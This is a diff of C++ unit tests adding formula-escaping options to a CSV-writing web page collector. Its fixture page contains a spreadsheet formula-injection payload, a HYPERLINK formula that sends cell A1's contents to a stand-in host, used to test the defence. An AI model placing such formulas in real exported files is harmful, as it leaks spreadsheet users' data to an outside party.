@@ -163,7 +163,8 @@ TEST(CollectHelp, ListsEveryOptionAndExitCodeWithoutADisplay)
     EXPECT_EQ(run.code, 0);
     const QString text = QString::fromUtf8(run.out);
     for (const char* option : {"--settings DIR", "--addresses FILE", "--output FILE", "--harvest PATTERN",
-                               "--encoding gb18030|utf-8", "--source-column", "--only-new", "--key LIST",
+                               "--encoding gb18030|utf-8", "--source-column", "--escape-formulas",
+                               "--no-escape-formulas", "--only-new", "--key LIST",
                                "--stop-at-known", "--pace SECONDS", "--robots", "--state DIR", "--resume", "--quiet",
                                "QTWEBENGINE_DISABLE_SANDBOX=1", "130/143"})
         EXPECT_TRUE(text.contains(QLatin1String(option))) << option;
@@ -212,6 +213,27 @@ TEST(CollectOptions, EncodingTakesItsTwoNamesAndRefusesOthers)
         options = parsed({QStringLiteral("--encoding=") + bad});
         EXPECT_FALSE(options) << qPrintable(bad);
     }
+}
+
+TEST(CollectOptions, TheFormulaEscapeIsAskedForEitherWayOrLeftAsSaved)
+{
+    const auto parsed = [](const QStringList& arguments) { return parseCollectOptions(QStringList{QStringLiteral("--collect")} + arguments); };
+    const struct {
+        QStringList arguments;
+        std::optional<bool> escape;
+    } cases[] = {
+        {{}, std::nullopt},  // as saved
+        {{QStringLiteral("--escape-formulas")}, true},
+        {{QStringLiteral("--no-escape-formulas")}, false},
+    };
+    for (const auto& c : cases) {
+        const Result<CollectOptions, QString> options = parsed(c.arguments);
+        ASSERT_TRUE(options) << qPrintable(options.error());
+        EXPECT_EQ(options->escapeFormulas, c.escape) << qPrintable(c.arguments.join(u' '));
+    }
+    const Result<CollectOptions, QString> both = parsed({QStringLiteral("--escape-formulas"), QStringLiteral("--no-escape-formulas")});
+    ASSERT_FALSE(both);
+    EXPECT_EQ(both.error(), QStringLiteral("'--escape-formulas' and '--no-escape-formulas' exclude each other."));
 }
 
 // ---- The saved settings: what the run without a window reads is what the window shows ------
@@ -318,6 +340,10 @@ INSTANTIATE_TEST_SUITE_P(
                       [](const CollectionSettings& s) { return !s.onlyNew && s.recordKey == QStringLiteral("2,4"); }},
         SavedFieldRow{"StopAtKnown", kStopAtKnownField, "1", [](const CollectionSettings& s) { return s.stopAtKnown; }},
         SavedFieldRow{"Pace", kPaceField, "1.5", [](const CollectionSettings& s) { return s.paceMs == 1500; }},
+        SavedFieldRow{"FormulasEscaped", kEscapeFormulasField, "1",
+                      [](const CollectionSettings& s) { return s.escapeFormulas == std::optional(true) && s.escapesFormulas(); }},
+        SavedFieldRow{"FormulasNotEscaped", kEscapeFormulasField, "0",
+                      [](const CollectionSettings& s) { return s.escapeFormulas == std::optional(false) && !s.escapesFormulas(); }},
         SavedFieldRow{"PaceThatIsNoNumber", kPaceField, "soon", [](const CollectionSettings& s) { return s.paceMs == 0; }}),
     [](const ::testing::TestParamInfo<SavedFieldRow>& info) { return std::string(info.param.name); });
 
@@ -731,6 +757,65 @@ INSTANTIATE_TEST_SUITE_P(
     Files, CollectKeepsTheFilesEncoding,
     ::testing::Values(KeptRow{"Utf8AskedOfAGb18030File", FileEncoding::Gb18030, FileEncoding::Gb18030, FileEncoding::Utf8},
                       KeptRow{"Gb18030AskedOfAUtf8File", FileEncoding::Utf8, FileEncoding::Utf8, FileEncoding::Gb18030}),
+    [](const auto& info) { return std::string(info.param.name); });
+
+// ---- Values a spreadsheet would run as formulas --------------------------------------------
+
+struct FormulaRunRow {
+    const char* name;
+    const char* saved;  // the settings line's choice: "0", "1", or "" to follow the encoding
+    QStringList options;
+    FileEncoding encoding;
+    bool escaped;
+};
+
+void PrintTo(const FormulaRunRow& row, std::ostream* out) { *out << row.name; }
+
+class FormulasWithoutAWindow : public CollectTest, public ::testing::WithParamInterface<FormulaRunRow> {};
+
+// Two people whose values a spreadsheet would run, or read as numbers, or as text.
+TEST_P(FormulasWithoutAWindow, AreEscapedAsTheCommandLineOrElseTheSavedChoiceSays)
+{
+    const FormulaRunRow& row = GetParam();
+    FixtureServer::Response page;
+    page.body = QStringLiteral(
+                    "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body>"
+                    "<div>姓名：=HYPERLINK(\"http://h.example/?\"&amp;A1, \"点击\")</div><div>性别：-5</div>"
+                    "<div>学历：@x</div><div>简要工作经历：-3.5%</div>"
+                    "<div>姓名：张三</div><div>性别：-</div><div>学历：+86-138</div><div>简要工作经历：+8613800138000</div>"
+                    "</body></html>")
+                    .toUtf8();
+    server.setResponse(QStringLiteral("formulas.htm"), page);
+    QStringList line = keywordFrom(url(QStringLiteral("formulas.htm")), output("saved.csv"));
+    if (*row.saved) {
+        line.resize(kWithEscapeFormulasCount);
+        line[kEscapeFormulasField] = QLatin1String(row.saved);
+    }
+    ASSERT_NO_FATAL_FAILURE(saveSettings(line));
+    const QString list = output("one.txt");
+    ASSERT_NO_FATAL_FAILURE(writeFile(list, (url(QStringLiteral("formulas.htm")) + u'\n').toUtf8()));
+
+    const QString out = output("out.csv");
+    const Finished run = collect(QStringList{QStringLiteral("--addresses"), list, QStringLiteral("--output"), out} + row.options);
+    ASSERT_TRUE(run.ended);
+    EXPECT_EQ(run.code, 0) << run.errorLines.join(u'\n').toStdString();
+    const QString records = row.escaped
+        ? QStringLiteral("'=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,'@x,-3.5%\r\n张三,-,'+86-138,+8613800138000\r\n")
+        : QStringLiteral("=HYPERLINK(\"http://h.example/?\"&A1;\"点击\"),-5,@x,-3.5%\r\n张三,-,+86-138,+8613800138000\r\n");
+    EXPECT_EQ(readFile(out), fileOf(row.encoding, records)) << asText(readFile(out));
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Choices, FormulasWithoutAWindow,
+    ::testing::Values(
+        FormulaRunRow{"Gb18030AsItsEncodingSays", "", {}, FileEncoding::Gb18030, false},
+        FormulaRunRow{"Utf8AsItsEncodingSays", "", {QStringLiteral("--encoding"), QStringLiteral("utf-8")}, FileEncoding::Utf8, true},
+        FormulaRunRow{"EscapedAsSaved", "1", {}, FileEncoding::Gb18030, true},
+        FormulaRunRow{"AskedForOverTheSavedChoice", "0", {QStringLiteral("--escape-formulas")}, FileEncoding::Gb18030, true},
+        FormulaRunRow{"RefusedOverTheSavedChoice", "1", {QStringLiteral("--no-escape-formulas")}, FileEncoding::Gb18030, false},
+        FormulaRunRow{"Utf8Refused", "",
+                      {QStringLiteral("--encoding"), QStringLiteral("utf-8"), QStringLiteral("--no-escape-formulas")},
+                      FileEncoding::Utf8, false}),
     [](const auto& info) { return std::string(info.param.name); });
 
 // An address list of one: its page is collected and the run ends there, as at a last page.
